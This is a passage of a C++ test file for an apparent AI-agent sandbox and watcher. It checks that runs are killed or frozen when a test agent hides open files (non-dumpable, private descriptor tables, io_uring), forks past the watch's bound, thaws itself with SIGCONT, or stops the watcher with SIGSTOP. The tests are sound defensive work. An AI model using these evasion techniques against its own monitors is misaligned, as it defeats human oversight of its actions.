  EXPECT_TRUE(has_line(run.out, "  REFUSED")) << run.out;
  EXPECT_TRUE(has_line(run.out, "  NO-MEM")) << run.out;
}

// An agent of the watcher's own user that makes itself non-dumpable hides its descriptors on
// purpose: the run stops it at once and ends KILLED naming it, never leaving the file it holds
// unjudged. A process with rights of another user (a set-user-ID program) hides them for want of
// the watcher's rights: it is named as unseen, and the run goes on.
TEST_F(RunProgramTest, AnAgentThatHidesItsDescriptorsIsStoppedOneWithOtherRightsIsUnseen) {
  if (::geteuid() == 0 && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
  const fs::path pids_file = home / "agent-pids";
  const Outcome hidden = oxlan({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                                pids_file.string(), "0", "0", "30", "undumpable"});
  const std::vector<std::string> pids = common::text::split(slurp(pids_file), "\n");
  ASSERT_FALSE(pids.empty()) << hidden.out;
  const std::string why = "Watch failed: process " + pids.front() + " hides its open files (not dumpable)";
  EXPECT_TRUE(has_line(hidden.out, "  [KILL]  " + why)) << hidden.out;
  EXPECT_TRUE(has_line(hidden.out, "  Status:      KILLED")) << hidden.out;
  EXPECT_TRUE(has_line(hidden.out, "  Reason:      " + why)) << hidden.out;
  EXPECT_EQ(hidden.out.find("COMPLETED"), std::string::npos) << hidden.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);

  if (run_as.empty()) GTEST_SKIP() << "a set-user-ID program of another user needs root to make";
  const fs::path privileged = home / "privileged";
  fs::create_directory(privileged);
  const fs::path program = privileged / "sleep";  // the name a multi-call program goes by
  fs::copy_file("/bin/sleep", program);
  ASSERT_EQ(::chmod(program.c_str(), 04755), 0);
  const Outcome other =
      oxlan_watched_throughout({"darize", "run", "--timeout", "60", "--policy", "web_scrape", program.string(), "2"});
  EXPECT_TRUE(
      has_line(other.out, "  [DEGRADED] Layers with issues: Process Monitor (cannot see open files, connections)"))
      << other.out;
  EXPECT_TRUE(has_line(other.out, "  Status:      COMPLETED WITH WARNINGS")) << other.out;
  EXPECT_TRUE(has_line(other.out, "  Not watched: Process Monitor (cannot see open files, connections)")) << other.out;
  EXPECT_TRUE(has_line(other.out, "  Exit code:   0")) << other.out;
  EXPECT_EQ(other.out.find("Watch failed"), std::string::npos) << other.out;
}

// A process whose main thread has ended while another runs on shows nothing in its own descriptor
// folder (and is refused it as a user who is not root): what the other thread holds is read
// through that thread, by root as by that user. The file is held until the run stops the agent for
// it, however late a loaded machine makes the look.
TEST_F(RunProgramTest, AMainThreadThatEndedHidesNothingTheOthersHold) {
  for (const bool nobody : {false, true}) {
    if (nobody && ::geteuid() != 0) break;  // the first round ran as a user who is not root
    if (nobody && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
    SCOPED_TRACE(nobody ? "as nobody" : "as this user");
    const fs::path pids_file = home / (nobody ? "agent-pids-nobody" : "agent-pids");
    const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                               pids_file.string(), "0", "0", "30", "leaderless"});
    EXPECT_TRUE(has_line(run.out, "  [KILL]  File access: /etc/passwd")) << run.out;
    EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
    EXPECT_EQ(run.out.find("Watch failed"), std::string::npos) << run.out;
  }
}

// A file a process holds where its own descriptor folder does not list it is judged all the same:
// one a thread opened in a descriptor table of its own (beside 200 threads that share the
// process's), and one registered with an io_uring ring and closed, read through the ring 2 s
// later. Each is held until the run stops the agent for it. By root as by a user who is not root.
TEST_F(RunProgramTest, AFileHeldOutsideTheProcesssOwnTableIsJudged) {
  // The agent by a name of its own: the policy kills a process whose command holds "sh" or
  // "node", as the folder the tests were built in may.
  const fs::path agent = home / "agent";
  fs::create_symlink(OXLAN_TEST_AGENT, agent);
  for (const bool nobody : {false, true}) {
    if (nobody && ::geteuid() != 0) break;  // the first round ran as a user who is not root
    if (nobody && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
    for (const std::string mode : {"own-table:200", "ring-file"}) {
      SCOPED_TRACE(mode + (nobody ? " as nobody" : " as this user"));
      const fs::path pids_file = home / ("agent-pids-" + mode + (nobody ? "-nobody" : ""));
      const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "browser_web_browsing", agent.string(),
                                 pids_file.string(), "0", "0", "30", mode});
      if (mode == "ring-file" && has_line(run.out, "  Exit code:   4")) {
        std::cout << "io_uring is refused here: the ring is not tried\n";
        continue;
      }
      EXPECT_TRUE(has_line(run.out, "  [KILL]  File access: /etc/passwd")) << run.out;
      EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
      EXPECT_EQ(run.out.find("Watch failed"), std::string::npos) << run.out;
    }
  }
}

// A child that has ended and is not yet reaped (a zombie) has no descriptors left to hide: a run
// whose agent reaps it late is neither told of a blind spot nor stopped.
TEST_F(RunProgramTest, AChildNotYetReapedIsNoBlindSpot) {
  if (::geteuid() == 0 && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
  const fs::path pids_file = home / "agent-pids";
  // The zombie stays until a look has met it.
  const Outcome run = oxlan_watched_throughout({"darize", "run", "--timeout", "60", "--policy", "web_scrape",
                                                OXLAN_TEST_AGENT, pids_file.string(), "0", "0", "30", "unreaped"},
                                               std::nullopt, std::pair(pids_file, "Child process: "));
  EXPECT_TRUE(has_line(run.out, "  Exit code:   0")) << run.out;
  for (const std::string word : {"[DEGRADED]", "Not watched", "Watch failed", "KILLED"}) {
    EXPECT_EQ(run.out.find(word), std::string::npos) << word << "\n" << run.out;
  }
}

// The agent's state and processor time as /proc shows them.
std::optional<proc_info::ProcessEntry> agent_entry(pid_t pid) {
  return proc_info::read_proc_stat(proc_info::kSystemProcRoot, pid);
}

// While a supervised question waits, the agent is frozen: it does no work (its processor time
// stands still) until an answer that allows it lets it go on; a refusal ends it frozen.
TEST_F(RunProgramTest, ASupervisedQuestionHoldsTheAgentUntilItIsAnswered) {
  for (const std::string answer : {"2", "1"}) {
    SCOPED_TRACE("answered " + answer);
    const std::string mark = "held-" + answer + "-" + std::to_string(::getpid());
    int keys[2];
    ASSERT_EQ(::pipe2(keys, O_CLOEXEC), 0);
    common::ProcessOptions options = oxlan_options({});
    options.input_fd = keys[0];
    SignalledRun run(oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "60", "--policy", "web_scrape",
                                 "sh", "-c", "while :; do :; done; : " + mark}),
                     options);
    ::close(keys[0]);
    ASSERT_TRUE(run.started());
    ASSERT_TRUE(run.wait_for_text("Your choice [1/2/3]: ")) << run.finish().out;
    std::vector<pid_t> agents = oxlan::testing::live_processes_naming(mark);
    std::erase(agents, run.pid());
    ASSERT_EQ(agents.size(), 1u);
    const pid_t agent = agents.front();
    const auto before = agent_entry(agent);
    ASSERT_TRUE(before);
    EXPECT_TRUE(before->state == 'T' || before->state == 't') << before->state;  // stopped, or traced stopped
    std::this_thread::sleep_for(std::chrono::milliseconds(300));                 // time in which a running loop spins
    const auto held = agent_entry(agent);
    ASSERT_TRUE(held);
    EXPECT_EQ(held->utime + held->stime, before->utime + before->stime);

    ASSERT_EQ(::write(keys[1], (answer + "\n").data(), answer.size() + 1), ssize_t(answer.size() + 1));
    if (answer == "2") {
      EXPECT_TRUE(oxlan::testing::eventually([&] {
        const auto now = agent_entry(agent);
        return now && now->utime + now->stime > held->utime + held->stime;
      }));
      ASSERT_TRUE(run.wait_for_text("[ALLOW] Process execution: sh"));
      ASSERT_EQ(::kill(run.pid(), SIGTERM), 0);
    }
    const auto ended = run.finish();
    ::close(keys[1]);
    if (answer == "2") {
      EXPECT_TRUE(has_line(ended.out, "  Reason:      Interrupted by SIGTERM")) << ended.out;
    } else {
      EXPECT_NE(ended.out.find("[FREEZE] Process execution: sh"), std::string::npos) << ended.out;
      EXPECT_TRUE(has_line(ended.out,
                           "  Reason:      QUARANTINE: [SUPERVISED] Blocked by user: Default policy (no rule matched)"))
          << ended.out;
    }
    EXPECT_EQ(kill_survivors(mark), 0u);
  }
}

bool is_stopped(const proc_info::ProcessEntry& entry) {
  return entry.state == 'T' || entry.state == 't';
}

// Whether every process of `pids` is stopped now.
bool all_stopped(const std::vector<pid_t>& pids) {
  return std::all_of(pids.begin(), pids.end(), [](pid_t pid) {
    const auto entry = agent_entry(pid);
    return entry && is_stopped(*entry);
  });
}

// Whether every process of `pids` is held now: stopped, or waiting in vfork for a child of
// `pids` that is stopped (the shell's child, stopped before it could run the next command, keeps
// its parent waiting in the kernel, where a stop cannot reach it until the child goes on).
bool all_held(const std::vector<pid_t>& pids) {
  std::vector<proc_info::ProcessEntry> entries;
  for (const pid_t pid : pids) {
    auto entry = agent_entry(pid);
    if (!entry) return false;
    entries.push_back(*entry);
  }
  return std::all_of(entries.begin(), entries.end(), [&](const proc_info::ProcessEntry& entry) {
    if (is_stopped(entry)) return true;
    return entry.state == 'D' && std::any_of(entries.begin(), entries.end(), [&](const proc_info::ProcessEntry& child) {
             return child.parent == entry.pid && is_stopped(child);
           });
  });
}

// Whether every process of `pids` stays stopped for `span`, looked at every few milliseconds.
bool stay_stopped(const std::vector<pid_t>& pids, std::chrono::milliseconds span) {
  const auto until = std::chrono::steady_clock::now() + span;
  while (std::chrono::steady_clock::now() < until) {
    if (!all_stopped(pids)) return false;
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  return true;
}

// The freeze of a question covers what the agent left behind (a daemon that forked twice, judged
// as one of its child processes), which would otherwise send SIGCONT to the rest; and it holds
// while the question waits: whatever is sent SIGCONT from outside stays stopped. Held by a
// ptrace stop, whose processes show it (a frozen cgroup's may show as sleeping once sent
// SIGCONT; the next test holds them by every means).
TEST_F(RunProgramTest, ASupervisedQuestionsFreezeHoldsAgainstWhatTheAgentLeftBehind) {
#ifndef OXLAN_TEST_ENDPOINTS
  GTEST_SKIP() << "needs a build with OXLAN_TEST_ENDPOINTS=ON, whose program may be told to hold by ptrace";
#endif
  const fs::path pids_file = home / "agent-pids";
  int keys[2];
  ASSERT_EQ(::pipe2(keys, O_CLOEXEC), 0);
  common::ProcessOptions options = oxlan_options({{"OXLAN_TEST_HOLD", "ptrace"}});
  options.input_fd = keys[0];
  SignalledRun run(oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "60", "--policy", "web_scrape",
                               OXLAN_TEST_AGENT, pids_file.string(), "1", "0", "55", "thaw"}),
                   options);
  ::close(keys[0]);
  ASSERT_TRUE(run.started());
  // The command, the child and the daemon are each asked about; the first question at which the
  // agent has started them all is the one looked at.
  std::vector<pid_t> agent;
  for (std::size_t question = 1; question <= 3 && agent.empty(); ++question) {
    ASSERT_TRUE(run.wait_for_text("Your choice [1/2/3]: ", question)) << run.finish().out;
    const std::vector<std::string> lines = common::text::split(slurp(pids_file), "\n");
    if (std::find(lines.begin(), lines.end(), "ready") != lines.end()) {
      for (const std::string& line : lines) {
        if (!line.empty() && line != "ready") agent.push_back(std::stoi(line));
      }
      break;
    }
    ASSERT_EQ(::write(keys[1], "2\n", 2), 2);
  }
  ASSERT_EQ(agent.size(), 3u) << slurp(pids_file);  // the agent, its child, the daemon
  // The daemon may have started after the question's look; the next look of the hold takes it.
  EXPECT_TRUE(oxlan::testing::eventually([&] { return all_stopped(agent); }));
  EXPECT_TRUE(stay_stopped(agent, std::chrono::milliseconds(1500)));
  for (const pid_t pid : agent) ::kill(pid, SIGCONT);
  EXPECT_TRUE(oxlan::testing::eventually([&] { return all_stopped(agent); }));
  EXPECT_TRUE(stay_stopped(agent, std::chrono::milliseconds(500)));

  ASSERT_EQ(::write(keys[1], "1\n", 2), 2);
  const auto ended = run.finish();
  ::close(keys[1]);
  EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// A pseudo-terminal: `terminal`, where the test types and reads, and `keyboard`, the side a
// program gets as its terminal. False when none can be had.
bool open_pseudo_terminal(int& terminal, int& keyboard) {
  terminal = ::posix_openpt(O_RDWR | O_NOCTTY | O_CLOEXEC);
  if (terminal < 0 || ::grantpt(terminal) != 0 || ::unlockpt(terminal) != 0) return false;
  keyboard = ::open(::ptsname(terminal), O_RDWR | O_NOCTTY | O_CLOEXEC);
  return keyboard >= 0;
}

// The processor time of a process, in clock ticks; none once it is gone.
std::optional<std::uint64_t> processor_ticks(pid_t pid) {
  const auto entry = agent_entry(pid);
  if (!entry || entry->ended()) return std::nullopt;
  return entry->utime + entry->stime;
}

// Whether `pid` gets no processor time for `span`, looked at every few milliseconds.
bool gets_no_time(pid_t pid, std::chrono::milliseconds span) {
  const std::optional<std::uint64_t> before = processor_ticks(pid);
  const auto until = std::chrono::steady_clock::now() + span;
  while (std::chrono::steady_clock::now() < until) {
    if (processor_ticks(pid) != before) return false;
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  return before.has_value();
}

// The means by which a test build's program may be told to hold a frozen tree
// (OXLAN_TEST_HOLD), each where this machine lets this user use it; only the program's own
// choice in a build without that switch.
std::vector<std::string> offered_hold_means() {
#ifdef OXLAN_TEST_ENDPOINTS
  std::vector<std::string> offered;
  for (const proc_control::HoldMeans means :
       {proc_control::HoldMeans::kPtrace, proc_control::HoldMeans::kCgroup2, proc_control::HoldMeans::kFreezer}) {
    if (proc_control::make_tree_hold(means, proc_info::kSystemProcRoot)->hold({}).ok()) {
      offered.emplace_back(proc_control::to_string(means));
    }
  }
  return offered;
#else
  return {"any"};
#endif
}

// However many processes the agent starts, none is past the watch's sight: 1,400 idle children,
// then a connection that the policy kills for, from a process that left the agent's tree, ends
// the run KILLED. Held by a cgroup of the run's own, the cgroup lists every process of the agent
// and the connection is judged; held without one (ptrace), the tree is walked, and a look that
// finds it past the walk's bound stops the agent, naming what it could not see.
TEST_F(RunProgramTest, NoProcessOfAnAgentOfManyIsPastTheWatchsSight) {
  for (const std::string& means : offered_hold_means()) {
    SCOPED_TRACE(means);
    LoopbackListener listener;
    const fs::path pids_file = home / ("agent-pids-" + means);
    const std::size_t children = 1400;
    const Outcome run =
        oxlan({"darize", "run", "--timeout", "300", "--policy", "web_scrape", OXLAN_TEST_AGENT, pids_file.string(),
               std::to_string(children), std::to_string(listener.port()), "300", "daemon"},
              {{"OXLAN_TEST_HOLD", means}});
    EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out.substr(run.out.size() - 2000);
    if (means == "ptrace") {
      EXPECT_TRUE(
          has_line(run.out,
                   "  Reason:      Watch failed: cannot see the processes of the agent past the first 1000: the "
                   "run has no cgroup of its own to list them"))
          << run.out.substr(run.out.size() - 2000);
    } else {
      EXPECT_TRUE(has_line(run.out, "  Reason:      KILL: Kill on connection to non-whitelisted domain"))
          << run.out.substr(run.out.size() - 2000);
    }
    // The walk may stop the agent while it still forks; the connection comes only once all are written.
    if (means != "ptrace") {
      const std::vector<std::string> lines = common::text::split(slurp(pids_file), "\n");
      EXPECT_EQ(lines.size(), children + 4);  // the agent, its children, the daemon, "ready", the empty rest
    }
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
  }
}

// Answers "2" to every question of `run` until one shows `target`, which is left open (`keys`:
// what the person types); false when the run ended first. How many come before it is the
// machine's to say: a loaded one lets an agent's chains start more processes before it connects.
bool asked_about(SignalledRun& run, int keys, const std::string& target) {
  for (std::size_t question = 1;; ++question) {
    if (!run.wait_for_text("Your choice [1/2/3]: ", question)) return false;
    const std::string& shown = run.output();
    if (shown.find(target, shown.rfind("Action requires approval:")) != std::string::npos) return true;
    if (::write(keys, "2\n", 2) != 2) return false;
  }
}

// A free UDP port of 127.0.0.1 (as free as a port just let go can be).
int free_udp_port() {
  const int sock = ::socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
  sockaddr_in address{};
  address.sin_family = AF_INET;
  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  socklen_t size = sizeof address;
  const bool bound = sock >= 0 && ::bind(sock, reinterpret_cast<sockaddr*>(&address), size) == 0 &&
                     ::getsockname(sock, reinterpret_cast<sockaddr*>(&address), &size) == 0;
  if (sock >= 0) ::close(sock);
  return bound ? ntohs(address.sin_port) : 0;
}

// A supervised question's freeze holds against the SIGCONTs the kernel sends for the agent (a
// timer of its own every 20 ms, a socket set to signal it whenever a datagram arrives), which
// a freeze that only stops again and again never catches up with: the agent, two busy threads,
// gets no processor time while the question waits. So for every means this machine lets the
// program hold with.
TEST_F(RunProgramTest, ASupervisedQuestionsFreezeHoldsAgainstTheSigcontsTheKernelSends) {
  const std::vector<std::string> offered = offered_hold_means();
  for (const std::string& means : offered) {
    // The socket's signals reach the hold as the timer's do: once is enough.
    const std::vector<std::string> sources =
        means == offered.front() ? std::vector<std::string>{"timer", "socket"} : std::vector<std::string>{"timer"};
    for (const std::string& source : sources) {
      SCOPED_TRACE(means + ", SIGCONT from a " + source);
      LoopbackListener listener;
      const int udp_port = free_udp_port();
      ASSERT_NE(udp_port, 0);
      const std::string mode = source == "timer" ? "sigcont-timer" : "sigcont-socket:" + std::to_string(udp_port);
      const fs::path pids_file = home / ("agent-pids-" + means + "-" + source);
      int keys[2];
      ASSERT_EQ(::pipe2(keys, O_CLOEXEC), 0);
      common::ProcessOptions options = oxlan_options({{"OXLAN_TEST_HOLD", means}});
      options.input_fd = keys[0];
      SignalledRun run(
          oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "60", "--policy", "api_interaction",
                      OXLAN_TEST_AGENT, pids_file.string(), "0", std::to_string(listener.port()), "60", mode}),
          options);
      ::close(keys[0]);
      ASSERT_TRUE(run.started());
      // Datagrams all along, for the socket to signal.
      std::jthread datagrams([udp_port](const std::stop_token& stop) {
        const int sock = ::socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_port = htons(static_cast<std::uint16_t>(udp_port));
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        while (!stop.stop_requested()) {
          ::sendto(sock, "x", 1, 0, reinterpret_cast<const sockaddr*>(&address), sizeof address);
          std::this_thread::sleep_for(std::chrono::milliseconds(5));
        }
        ::close(sock);
      });
      if (source == "timer") datagrams.request_stop();
      ASSERT_TRUE(asked_about(run, keys[1], "Target:    127.0.0.1:" + std::to_string(listener.port())))
          << run.finish().out;
      const pid_t agent = std::stoi(common::text::split(slurp(pids_file), "\n").front());
      EXPECT_TRUE(gets_no_time(agent, std::chrono::milliseconds(1000))) << run.output();
      ASSERT_EQ(::write(keys[1], "1\n", 2), 2);
      const auto ended = run.finish();
      ::close(keys[1]);
      EXPECT_TRUE(has_line(ended.out,
                           "  Reason:      QUARANTINE: [SUPERVISED] Blocked by user: Quarantine on unknown "
                           "endpoint contact"))
          << ended.out;
      EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
    }
  }
}

// A SIGKILL of the program while a question holds the agent (a signal nothing can take) leaves
// nothing of the held tree: by every means this machine offers, the agent and its children die
// and the run's hold cgroup goes, instead of staying frozen for as long as the machine runs; so
// do the cgroups an agent that may write its own made below it and moved into.
TEST_F(RunProgramTest, AKilledRunnerTakesTheTreeItHoldsWithIt) {
  for (const std::string& means : offered_hold_means()) {
    for (const bool nested : {false, true}) {
      // A hold by ptrace starts the agent in no cgroup of the run's own.
      if (nested && means == "ptrace") continue;
      SCOPED_TRACE(means + (nested ? ", in a cgroup of the agent's own" : ""));
      LoopbackListener listener;
      const fs::path pids_file = home / ("agent-pids-" + means + (nested ? "-nested" : ""));
      int keys[2];
      ASSERT_EQ(::pipe2(keys, O_CLOEXEC), 0);
      common::ProcessOptions options = oxlan_options({{"OXLAN_TEST_HOLD", means}});
      options.input_fd = keys[0];
      std::vector<std::string> agent = {
          OXLAN_TEST_AGENT, pids_file.string(), "2", std::to_string(listener.port()), "60", "connect-when-ready"};
      if (nested)
        agent.insert(agent.begin(), {"sh", "-c", oxlan::testing::nest_below_hold("$$") + "exec \"$0\" \"$@\""});
      std::vector<std::string> words = {"darize",    "run", "--mode",   "supervised",
                                        "--timeout", "60",  "--policy", "api_interaction"};
      words.insert(words.end(), agent.begin(), agent.end());
      SignalledRun run(oxlan_argv(words), options);
      ::close(keys[0]);
      ASSERT_TRUE(run.started());
      ASSERT_TRUE(asked_about(run, keys[1], "Target:    127.0.0.1:" + std::to_string(listener.port())))
          << run.finish().out;
      ASSERT_EQ(::kill(run.pid(), SIGKILL), 0);
      EXPECT_EQ(run.finish().exit_code, -SIGKILL);
      ::close(keys[1]);
      EXPECT_TRUE(oxlan::testing::eventually(
          [&] {
            return oxlan::testing::live_processes_naming(pids_file.string()).empty() &&
                   hold_folders_of(run.pid()).empty();
          },
          std::chrono::seconds(5)))
          << slurp(pids_file)
          << (hold_folders_of(run.pid()).empty() ? "" : hold_folders_of(run.pid()).front().string());
      if (nested) {
        EXPECT_NE(run.output().find("nested:"), std::string::npos) << run.output();
      }
      EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
    }
  }
}

// An agent waiting in vfork for its child cannot run before that child execs or ends: once the
// child is held, so is the agent, and the question is put at once. Left unanswered, it ends the
// run at its time-out, as any question does.
TEST_F(RunProgramTest, AnAgentWaitingInVforkIsHeldWithItsChild) {
#ifndef OXLAN_TEST_ENDPOINTS
  GTEST_SKIP() << "needs a build with OXLAN_TEST_ENDPOINTS=ON, whose program may be told to hold by ptrace";
#endif
  // The hold of a user who is not root, where the machine lets the test run one.
  if (::geteuid() == 0) static_cast<void>(run_as_nobody());
  LoopbackListener listener;
  const fs::path pids_file = home / "agent-pids";
  int keys[2];
  ASSERT_EQ(::pipe2(keys, O_CLOEXEC), 0);
  common::ProcessOptions options = oxlan_options({{"OXLAN_TEST_HOLD", "ptrace"}});
  options.input_fd = keys[0];
  SignalledRun run(
      oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "10", "--policy", "api_interaction",
                  OXLAN_TEST_AGENT, pids_file.string(), "0", std::to_string(listener.port()), "60", "vfork-connect"}),
      options);
  ::close(keys[0]);
  ASSERT_TRUE(run.started());
  ASSERT_TRUE(asked_about(run, keys[1], "Target:    127.0.0.1:" + std::to_string(listener.port()))) << run.finish().out;
  const auto ended = run.finish();
  ::close(keys[1]);
  // The run's own measure, its stop included: a loaded machine's start-up of the program is no
  // part of the hold's wait.
  EXPECT_GT(watched_seconds(ended.out), 0.0) << ended.out;
  EXPECT_LT(watched_seconds(ended.out), 15.0) << ended.out;
  EXPECT_NE(ended.out.find("No answer before the run's time-out: blocked."), std::string::npos) << ended.out;
  EXPECT_EQ(ended.out.find("Freeze failed"), std::string::npos) << ended.out;
  EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// A process limit lowered under the program by its agent (a user who is not root) takes nothing
// a question needs: the question about the agent's next connection is put and answered, never
// skipped as an error of the evaluation. The agent holds the connection until it is allowed.
TEST_F(RunProgramTest, AQuestionNeedsNoThreadThatALoweredProcessLimitCouldRefuse) {
  if (::geteuid() == 0 && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
  int attempt = 0;
  std::string target;
  bool asked = false;
  const std::string out = oxlan::testing::watched_throughout([&] {
    LoopbackListener listener;
    target = "127.0.0.1:" + std::to_string(listener.port());
    const fs::path pids_file = home / ("agent-pids-" + std::to_string(++attempt));
    int keys = -1;
    const auto run =
        supervised_agent("any", {pids_file.string(), "0", std::to_string(listener.port()), "30", "lower-nproc"}, keys);
    if (!run) return std::string("no pipe for the answers");
    asked = run->started() && asked_about(*run, keys, "Target:    " + target);
    if (asked && ::write(keys, "2\n", 2) == 2 && run->wait_for_text("[ALLOW] Network connection: " + target)) {
      ::kill(written_pids(pids_file).front(), SIGUSR1);
    }
    const auto ended = run->started() ? run->finish() : SignalledRun::Ended{};
    ::close(keys);
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
    return ended.out;
  });
  ASSERT_TRUE(asked) << out;
  EXPECT_TRUE(has_line_like(out, "", "[ALLOW] Network connection: " + target)) << out;
  EXPECT_EQ(out.find("Evaluation error"), std::string::npos) << out;
  EXPECT_EQ(out.find("Logged (process continues)"), std::string::npos) << out;
  EXPECT_TRUE(has_line(out, "  Status:      COMPLETED SAFELY")) << out;
}

// An agent that stops its watcher cannot have the time it was stopped vouched for: once it
// resumes the watcher (SIGSTOP, which no program can take), the run stops the agent and ends
// KILLED naming the gap, instead of calling itself safe for a file it read meanwhile; the
// terminal's stop signals, sent by the agent, end the run as the other signals do.
TEST_F(RunProgramTest, AWatcherThatWasStoppedCannotVouchForTheGap) {
  for (const int signal : {SIGSTOP, SIGTSTP, SIGTTOU}) {
    const std::string name = std::string("SIG") + ::sigabbrev_np(signal);
    SCOPED_TRACE(name);
    const fs::path pids_file = home / ("agent-pids-" + name);
    const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                               pids_file.string(), "0", "0", "30", "stop-watcher:" + std::to_string(signal)});
    EXPECT_EQ(run.exit_code, 128 + signal) << run.out;
    EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
    if (signal == SIGSTOP) {
      EXPECT_TRUE(has_line_like(run.out, "  [KILL]  Watch stopped for ", " s")) << run.out;
      EXPECT_TRUE(has_line_like(run.out, "  Reason:      Watch stopped for ", " s")) << run.out;
    } else {
      EXPECT_TRUE(has_line(run.out, "  Reason:      Interrupted by " + name)) << run.out;
    }
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
  }
}

// The stop's resume may come once the agent has ended, with the thread that takes this
// program's signals the last to run (the agent pins the program to one processor and gives that
// thread the lowest priority): the run's end still waits for the SIGCONT, and names the gap.
TEST_F(RunProgramTest, AStopResumedAsTheAgentEndsIsNamedHoweverTheThreadsRun) {
  const fs::path pids_file = home / "agent-pids";
  // A program held to one processor beside a loaded machine's other work may take long to end.
  const Outcome run = oxlan({"darize", "run", "--timeout", "300", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                             pids_file.string(), "0", "0", "30", "stop-watcher-late"});
  EXPECT_EQ(run.exit_code, 128 + SIGSTOP) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
  EXPECT_TRUE(has_line_like(run.out, "  [KILL]  Watch stopped for ", " s")) << run.out;
  EXPECT_TRUE(has_line_like(run.out, "  Reason:      Watch stopped for ", " s")) << run.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// An agent that stops its watcher again and again, each stop shorter than a look, and holds
// /etc/passwd open only while the watcher is stopped, blinds it as surely as with one long stop:
// the stops add up, and once they come to more than a look the run stops the agent and ends
// KILLED, naming their time. So as this user and as one who is not root.
TEST_F(RunProgramTest, StopsOfTheWatcherThatTogetherLastLongerThanALookEndTheRun) {
  for (const bool nobody : {false, true}) {
    if (nobody && ::geteuid() != 0) break;  // the first round ran as a user who is not root
    if (nobody && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
    SCOPED_TRACE(nobody ? "as nobody" : "as this user");
    const fs::path pids_file = home / (nobody ? "agent-pids-nobody" : "agent-pids");
    SignalledRun run(oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                                 pids_file.string(), "0", "0", "30", "stop-watcher-often"}),
                     oxlan_options({}));
    ASSERT_TRUE(run.started());
    // The agent may be killed just as it stops the program once more, which would then stay
    // stopped for good: once the agent is gone, the program is resumed as the agent would have.
    std::jthread resumer([&pids_file, runner = run.pid()](const std::stop_token& stop) {
      while (!stop.stop_requested()) {
        const std::string written = slurp(pids_file);
        const auto agent = proc_info::read_proc_stat(
            proc_info::kSystemProcRoot, written.empty() ? 0 : static_cast<pid_t>(std::atol(written.c_str())));
        const auto entry = proc_info::read_proc_stat(proc_info::kSystemProcRoot, runner);
        if (!written.empty() && (!agent || agent->ended()) && entry && entry->state == 'T') ::kill(runner, SIGCONT);
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
      }
    });
    const auto ended = run.finish();
    resumer.request_stop();
    EXPECT_EQ(ended.exit_code, 128 + SIGSTOP) << ended.out;
    EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
    EXPECT_TRUE(has_line_like(ended.out, "  [KILL]  Watch stopped for ", " s")) << ended.out;
    const std::string reason = "  Reason:      Watch stopped for ";
    const std::size_t named = ended.out.find(reason);
    ASSERT_NE(named, std::string::npos) << ended.out;
    EXPECT_GE(std::atof(ended.out.c_str() + named + reason.size()), 0.5) << ended.out;
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
  }
}

// A SIGCONT that follows no stop (a program that signals its parent, once or many times) tells
// of no gap: the run goes on and ends as the agent does.
TEST_F(RunProgramTest, ASigcontThatFollowsNoStopEndsNothing) {
  for (const int count : {1, 30}) {
    SCOPED_TRACE(count);
    const fs::path pids_file = home / ("agent-pids-" + std::to_string(count));
    const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                               pids_file.string(), "0", "0", "1", "wake-watcher:" + std::to_string(count)});
    EXPECT_EQ(run.exit_code, 0) << run.out;
    // The agent's start is logged as a default denial, nothing more.
    EXPECT_TRUE(has_line(run.out, "  Status:      COMPLETED WITH WARNINGS")) << run.out;
    EXPECT_EQ(run.out.find("Watch stopped"), std::string::npos) << run.out;
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
  }
}

// `text` as one word of a shell's command line.
std::string shell_word(const std::string& text) {
  std::string quoted = "'";
  for (const char c : text) quoted += c == '\'' ? std::string("'\\''") : std::string(1, c);
